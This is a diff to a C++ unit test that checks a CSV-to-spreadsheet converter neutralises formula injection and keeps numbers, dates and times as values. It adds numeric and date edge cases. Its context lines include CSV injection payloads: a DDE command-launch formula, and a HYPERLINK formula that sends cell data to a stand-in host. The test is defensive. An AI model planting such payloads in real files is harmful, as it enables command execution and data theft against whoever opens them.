@@ -213,13 +213,15 @@ TEST(SheetCalcTest, NoFormulaRunsAndNumbersStayNumbers) {
       "=1+1,\"=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\",=cmd|' /C calc'!A0,"
       "\"@SUM(1,2)\"\n"
       "+A1,-2+3,\"\t=1+1\",\"=1+1;x\"\n"
-      "-2,+3,-1.5e-3,\"-1,234.50\"\n";
+      "-2,+3,-1.5e-3,\"-1,234.50\"\n"
+      "- 5,-1 1/2,+2024-01-15,-1:30\n"
+      "-1/15/2024,- -5,-(5),+Mar 1 2000\n";
   WriteFileBytes(dir.path() / "english.csv", original);
   // Token 13: evaluate formulas.
   const std::string evaluate = ",false,true,false,false,false,false,true";
   const Table english =
       ReadInCalc(dir.path(), dir.path() / "english.csv", "44,34,76,1,,1033" + evaluate);
-  ASSERT_EQ(english.size(), 4u);
+  ASSERT_EQ(english.size(), 6u);
   ASSERT_FALSE(english[1].empty());
   EXPECT_EQ(english[1][0], (Cell{"float", "2"})) << "Calc did not run the formula as it was";
 
@@ -231,6 +233,9 @@ TEST(SheetCalcTest, NoFormulaRunsAndNumbersStayNumbers) {
        {"string", "'@SUM(1,2)"}},
       {{"string", "'+A1"}, {"string", "'-2+3"}, {"string", "'\t=1+1"}, {"string", "'=1+1;x"}},
       {{"float", "-2"}, {"float", "3"}, {"float", "-0.0015"}, {"float", "-1234.5"}},
+      {{"float", "-5"}, {"float", "-1.5"}, {"date", "2024-01-15"}, {"time", "-PT01H30M00S"}},
+      {{"string", "'-1/15/2024"}, {"string", "'- -5"}, {"string", "'-(5)"},
+       {"string", "'+Mar 1 2000"}},
   };
   for (const auto& [name, mark, language] :
        {std::tuple{"german.csv", ',', "1031"}, std::tuple{"swiss.csv", '.', "2055"}}) {
@@ -238,7 +243,7 @@ TEST(SheetCalcTest, NoFormulaRunsAndNumbersStayNumbers) {
     std::string converted;
     SheetCounts counts;
     ConvertSheet(original, ',', mark, &converted, &counts);
-    EXPECT_EQ(counts.formulas, 8u);
+    EXPECT_EQ(counts.formulas, 12u);
     WriteFileBytes(dir.path() / name, converted);
     const Table shown = ReadInCalc(dir.path(), dir.path() / name,
                                    std::string("59,34,76,1,,") + language + evaluate);
